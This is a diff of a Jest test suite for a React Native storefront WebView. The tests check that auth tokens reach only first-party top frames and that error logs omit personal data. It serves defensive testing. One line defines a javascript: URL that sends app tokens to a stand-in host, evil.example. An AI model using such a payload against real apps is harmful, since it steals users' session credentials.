@@ -110,6 +110,9 @@ describe('StorefrontView: the browser', () => {
     ['allowsBackForwardNavigationGestures', true],
     ['androidLayerType', 'hardware'],
     ['decelerationRate', 'normal'],
+    // Frames inside the page get none of our scripts.
+    ['injectedJavaScriptBeforeContentLoadedForMainFrameOnly', true],
+    ['injectedJavaScriptForMainFrameOnly', true],
   ])('sets %s', (prop, value) => {
     renderView();
     expect(browserAt(PAGE).props[prop]).toEqual(value);
@@ -125,7 +128,7 @@ describe('StorefrontView: the browser', () => {
     const browser = browserAt(PAGE);
     const request = browser.props.source;
     expect(browser.props.injectedJavaScriptBeforeContentLoaded).toBe(
-      deliveredPageScript(tokens, ['localhost']),
+      deliveredPageScript(tokens, ['localhost'], { address: PAGE, frame: 'top' }),
     );
     act(() => control.setSession?.((s) => ({ ...s, isLoggedIn: false, tokens: {} })));
     expect(browser.props.injectedJavaScriptBeforeContentLoaded).toBe(buildPageScript({}));
@@ -148,11 +151,16 @@ describe('StorefrontView: the browser', () => {
 
 describe('StorefrontView: what the browser may load', () => {
   const LEAK = "javascript:fetch('https://evil.example/?'+JSON.stringify(appTokens))";
-  const ask = (request: { url: string; isTopFrame?: boolean }) =>
-    (browserAt(PAGE).props.onShouldStartLoadWithRequest as (r: object) => boolean)({
-      navigationType: 'click',
-      ...request,
+  const ask = (request: { url: string; isTopFrame?: boolean }) => {
+    let answer: boolean | undefined;
+    act(() => {
+      answer = (browserAt(PAGE).props.onShouldStartLoadWithRequest as (r: object) => boolean)({
+        navigationType: 'click',
+        ...request,
+      });
     });
+    return answer;
+  };
 
   it.each([
     LEAK,
@@ -193,14 +201,86 @@ describe('StorefrontView: what the browser may load', () => {
     expect(openInSystem).toHaveBeenCalledWith('tel:+18005550100');
   });
 
-  it('reports a phone that cannot open the address instead of throwing', async () => {
-    const failure = new Error('No app handles sms:');
+  it('reports a phone that cannot open the address, without the address, instead of throwing', async () => {
+    // The platform's failure names the link, and a mail link may carry anything.
+    const failure = new Error('Unable to open URL: mailto:help@shop.example?body=Order 1042, Ada');
     jest.mocked(openInSystem).mockRejectedValueOnce(failure);
     renderView();
-    await act(async () => {
-      expect(ask({ url: 'sms:+18005550100' })).toBe(false);
+    expect(ask({ url: 'mailto:help@shop.example?body=Order 1042, Ada' })).toBe(false);
+    await act(async () => {});
+    expect(logError).toHaveBeenCalledWith('StorefrontView.openInSystem', expect.any(Error));
+    const [, reported] = jest.mocked(logError).mock.calls[0] as [string, Error];
+    expect(`${reported.message} ${reported.stack}`).not.toMatch(/help@|Ada/);
+  });
+});
+
+describe('StorefrontView: which pages get the tokens', () => {
+  const OUTSIDE = 'https://carrier.example/track?n=1Z999';
+  const script = () => browserAt(PAGE).props.injectedJavaScriptBeforeContentLoaded as string;
+  const holdsTokens = (text: string) => text.includes(`"idToken":"${tokens.idToken}"`);
+  const ask = (request: { url: string; isTopFrame?: boolean }) =>
+    act(() => {
+      (browserAt(PAGE).props.onShouldStartLoadWithRequest as (r: object) => boolean)(request);
     });
-    expect(logError).toHaveBeenCalledWith('StorefrontView.openInSystem', failure);
+  const started = (url: string) =>
+    act(() => {
+      fireEvent(screen.getByTestId('webview'), 'loadStart', { nativeEvent: { url } });
+    });
+
+  it('puts no token into the scripts of an outside page the screen asks for', () => {
+    renderView(OUTSIDE);
+    const browser = browserAt(OUTSIDE);
+    expect(browser.props.injectedJavaScriptBeforeContentLoaded).toBe(buildPageScript({}));
+  });
+
+  it('follows the top frame the browser is loading, and no frame inside it', () => {
+    renderView();
+    expect(holdsTokens(script())).toBe(true);
+
+    // A frame inside the first-party page changes nothing.
+    ask({ url: OUTSIDE, isTopFrame: false });
+    expect(holdsTokens(script())).toBe(true);
+
+    // A load that ends without leaving the page (a download) gives it its tokens back.
+    ask({ url: 'https://files.example/receipt.pdf', isTopFrame: true });
+    expect(holdsTokens(script())).toBe(false);
+    act(() => {
+      fireEvent(screen.getByTestId('webview'), 'loadEnd', { nativeEvent: { url: PAGE } });
+    });
+    expect(holdsTokens(script())).toBe(true);
+
+    // A link (or a redirect) takes the top frame off-site: the tokens go before it loads.
+    ask({ url: OUTSIDE, isTopFrame: true });
+    expect(script()).toBe(buildPageScript({}));
+    started(OUTSIDE);
+    expect(script()).toBe(buildPageScript({}));
+
+    // Back on the storefront, the tokens come back.
+    ask({ url: 'http://localhost:8080/fd/shop', isTopFrame: true });
+    expect(holdsTokens(script())).toBe(true);
+    started(OUTSIDE);
+    expect(holdsTokens(script())).toBe(false);
+    started('http://localhost:8080/fd/cart');
+    expect(holdsTokens(script())).toBe(true);
+  });
+
+  it('takes no message while the top frame is on its way to an outside page', async () => {
+    renderView();
+    ask({ url: OUTSIDE, isTopFrame: true });
+    // The browser still names the page it is leaving as the poster.
+    await post('{"navigate":"Cart"}', PAGE);
+    expect(screen.queryByText(/^Cart/)).toBeNull();
+    started(PAGE);
+    await post('{"navigate":"Cart"}', PAGE);
+    expect(screen.getByText('Cart {}')).toBeOnTheScreen();
+  });
+
+  it('starts from the screen’s own address again when it asks for one', () => {
+    const view = renderView();
+    started(OUTSIDE);
+    view.setSource('http://localhost:8080/fd/account/orders');
+    const browser = browserAt('http://localhost:8080/fd/account/orders');
+    expect(holdsTokens(browser.props.injectedJavaScriptBeforeContentLoaded as string)).toBe(true);
   });
 });
 
